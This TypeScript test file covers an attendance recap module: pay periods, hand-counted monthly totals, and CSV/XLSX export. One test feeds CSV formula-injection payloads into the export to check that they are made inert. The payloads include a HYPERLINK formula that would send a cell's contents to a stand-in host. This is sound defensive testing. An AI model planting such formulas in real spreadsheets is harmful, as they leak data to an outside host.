import ExcelJS from 'exceljs';

import type { Shift } from '../data/db';
import { type RecapLine, recapCsv, recapXlsx } from '../services/export';
import { periodOf, recapOf, type RecapRows } from './recap';
import { addDays } from './time';

describe('the period a month names', () => {
  it.each([
    ['2026-12', 1, '2026-12-01', '2026-12-31'],
    ['2026-12', 26, '2026-11-26', '2026-12-25'],
    ['2026-01', 26, '2025-12-26', '2026-01-25'],
    ['2026-03', 31, '2026-02-28', '2026-03-30'],
    ['2026-02', 30, '2026-01-30', '2026-02-27'],
  ])('%s starting on day %i runs from %s to %s', (month, start, from, to) => {
    expect(periodOf(month, start)).toEqual({ from, to });
  });

  it.each([1, 15, 26, 29, 31])(
    'periods starting on day %i follow each other without gap or overlap',
    (start) => {
      let next = periodOf('2026-01', start).from;
      for (let m = 1; m <= 12; m++) {
        const p = periodOf(`2026-${String(m).padStart(2, '0')}`, start);
        expect(p.from).toBe(next);
        expect(p.to >= p.from).toBe(true);
        next = addDays(p.to, 1);
      }
    },
  );
});

// November 2026, worked on a night shift (22:00 to 06:00, Monday to Friday, 10 minutes' grace).
// Tuesday the 10th is a holiday, so the month has 21 weekdays and 20 working days.
const night: Shift = { id: 1, name: 'Malam', start: '22:00', end: '06:00', days: '1,2,3,4,5', grace_min: 10 };
const day: Shift = { id: 2, name: 'Pagi', start: '08:00', end: '17:00', days: '1,2,3,4,5', grace_min: 0 };

/** A night's attendance: checked in on `date` at `inTime`, out the next morning at `outTime`. */
function nightOf(date: string, inTime: string, outTime: string, late = 0) {
  return [
    date,
    { in_time: `${date} ${inTime}:00`, out_time: `${addDays(date, 1)} ${outTime}:00`, late_min: late },
  ] as const;
}

const normalDays = ['02', '03', '18', '19', '20', '23', '24', '25', '26', '27', '30'];
const worker: RecapRows = {
  joined: '2026-01-05',
  shift: night,
  holidays: new Map([['2026-11-10', 'Libur daerah']]),
  attendance: new Map([
    ...normalDays.map((d) => nightOf(`2026-11-${d}`, '21:55', '06:05')), // 11 × 490 min
    nightOf('2026-11-04', '22:25', '06:05', 25), // late past the grace: 460 min
    nightOf('2026-11-05', '22:08', '06:05'), // within the grace, on time: 477 min
    nightOf('2026-11-06', '21:55', '05:30'), // left 30 min early on Saturday morning: 455 min
    nightOf('2026-11-17', '22:40', '06:05', 40), // corrected by HR to a late check-in: 445 min
    nightOf('2026-11-21', '21:55', '06:05'), // a Saturday, a day off: present, never late: 490 min
  ]),
  leaves: [
    { kind: 'sakit', start: '2026-11-09', end: '2026-11-11' }, // the holiday inside it is no sick day
    { kind: 'izin', start: '2026-11-13', end: '2026-11-13' },
    { kind: 'cuti', start: '2026-11-16', end: '2026-11-16' },
  ],
  // The 12th has nothing at all: absent.
  overtime: [
    { date: '2026-10-31', minutes: 60 },
    { date: '2026-11-06', minutes: 90 },
    { date: '2026-11-27', minutes: 45 },
  ],
};
// Joined on Thursday the 19th on a day shift and never came: 8 working days, all absent.
const newcomer: RecapRows = {
  joined: '2026-11-19',
  shift: day,
  holidays: worker.holidays,
  attendance: new Map(),
  leaves: [],
  overtime: [],
};

const november = periodOf('2026-11');
// The working-time columns are counted in labour/month.test.ts; here they stay empty.
const noOvertime = {
  ot_worked_min: 0,
  ot_weighted_min: 0,
  ot_kerja_min: 0,
  ot_istirahat_min: 0,
  ot_libur_min: 0,
};
const lines: RecapLine[] = [
  {
    nik: '10001',
    name: 'Désy Ratnasari',
    department: 'Gudang',
    recap: recapOf(worker, november, '2026-12-05'),
    labour: noOvertime,
    thr: null,
  },
  {
    nik: '10002',
    name: 'Budi Santoso',
    department: 'Produksi; Shift "Pagi"',
    recap: recapOf(newcomer, november, '2026-12-05'),
    labour: noOvertime,
    thr: null,
  },
];

const HEADER = [
  'NIK',
  'Nama',
  'Departemen',
  'Hari kerja',
  'Hadir',
  'Terlambat (kali)',
  'Terlambat (menit)',
  'Pulang awal (kali)',
  'Pulang awal (menit)',
  'Tidak hadir',
  'Izin',
  'Sakit',
  'Cuti',
  'Lembur (jam)',
  'Total kerja (jam)',
  'Cuti khusus',
  'Lembur dikerjakan (jam)',
  'Lembur hari kerja (jam)',
  'Lembur hari istirahat (jam)',
  'Lembur hari libur (jam)',
  'Jam lembur terhitung',
  'Masa kerja THR (bulan)',
  'Faktor THR',
];
const NO_LABOUR = [0, 0, 0, 0, 0, 0, '', ''];
// 16 present = 11 normal + late + within grace + early + corrected + Saturday; 65 late minutes = 25 + 40;
// 135 overtime minutes = 2.25 h; work 7717 min = 5390 + 460 + 477 + 455 + 445 + 490 = 128.62 h.
const WORKER = [
  '10001',
  'Désy Ratnasari',
  'Gudang',
  20,
  16,
  2,
  65,
  1,
  30,
  1,
  1,
  2,
  1,
  2.25,
  128.62,
  ...NO_LABOUR,
];
const NEWCOMER = [
  '10002',
  'Budi Santoso',
  'Produksi; Shift "Pagi"',
  8,
  0,
  0,
  0,
  0,
  0,
  8,
  0,
  0,
  0,
  0,
  0,
  ...NO_LABOUR,
];

async function text(stream: NodeJS.ReadableStream): Promise<Buffer> {
  const chunks: Buffer[] = [];
  for await (const c of stream) chunks.push(Buffer.from(c as Buffer));
  return Buffer.concat(chunks);
}

describe('a hand-counted month', () => {
  it('gives the recap counted by hand', () => {
    expect(lines[0]!.recap).toEqual({
      working_days: 20,
      masuk: 16,
      terlambat: 2,
      late_min: 65,
      early_count: 1,
      early_min: 30,
      alpa: 1,
      izin: 1,
      sakit: 2,
      cuti: 1,
      cuti_khusus: 0,
      overtime_min: 135,
      work_min: 7717,
    });
    expect(lines[1]!.recap).toMatchObject({ working_days: 8, alpa: 8, masuk: 0 });
  });

  it.each([
    [';', '2,25', '128,62'],
    [',', '2.25', '128.62'],
  ] as const)('as CSV separated by "%s", UTF-8 with its mark, cell by cell', async (sep, ot, work) => {
    const bytes = await text(recapCsv(lines, sep));
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    const rows = bytes.subarray(3).toString('utf8').split('\r\n');
    expect(rows[0]).toBe(HEADER.join(sep));
    expect(rows[1]).toBe([...WORKER.slice(0, 13), ot, work, ...NO_LABOUR].join(sep));
    const quoted = '"Produksi; Shift ""Pagi"""';
    expect(rows[2]).toBe([...NEWCOMER.slice(0, 2), quoted, ...NEWCOMER.slice(3)].join(sep));
    expect(rows.slice(3)).toEqual(['']);
  });

  it.each([
    [
      '=HYPERLINK("http://contoh.test/?d="&A1;"klik")',
      `"'=HYPERLINK(""http://contoh.test/?d=""&A1;""klik"")"`,
    ],
    ['+SUM(1;2)', `"'+SUM(1;2)"`],
    ['-2+3', "'-2+3"],
    ['@SUM(1;2)', `"'@SUM(1;2)"`],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', `"'\r=1+1"`],
    ['Budi = Santoso', 'Budi = Santoso'],
  ])('as CSV, text beginning like a formula made inert: %j', async (name, cell) => {
    const line = { ...lines[1]!, name, department: name };
    const rows = (await text(recapCsv([line], ';'))).subarray(3).toString('utf8').split('\r\n');
    expect(rows[1]!.startsWith(['10002', cell, cell, 8, 0].join(';') + ';')).toBe(true);
  });

  it('as XLSX, numbers as numbers, cell by cell', async () => {
    const book = new ExcelJS.Workbook();
    await book.xlsx.load((await text(recapXlsx(lines, 'November 2026'))) as unknown as ArrayBuffer);
    const sheet = book.getWorksheet('November 2026')!;
    // An empty cell reads as ''.
    const row = (n: number) => HEADER.map((_, i) => (sheet.getRow(n).values as unknown[])[i + 1] ?? '');
    expect(row(1)).toEqual(HEADER);
    expect(row(2)).toEqual(WORKER);
    expect(row(3)).toEqual(NEWCOMER);
    expect(sheet.rowCount).toBe(3);
  });

  it('fails the download when the rows fail midway', async () => {
    async function* failing() {
      yield lines[0]!;
      throw new Error('database gone');
    }
    await expect(text(recapCsv(failing(), ';'))).rejects.toThrow('database gone');
    await expect(text(recapXlsx(failing(), 'x'))).rejects.toThrow('database gone');
  });
});
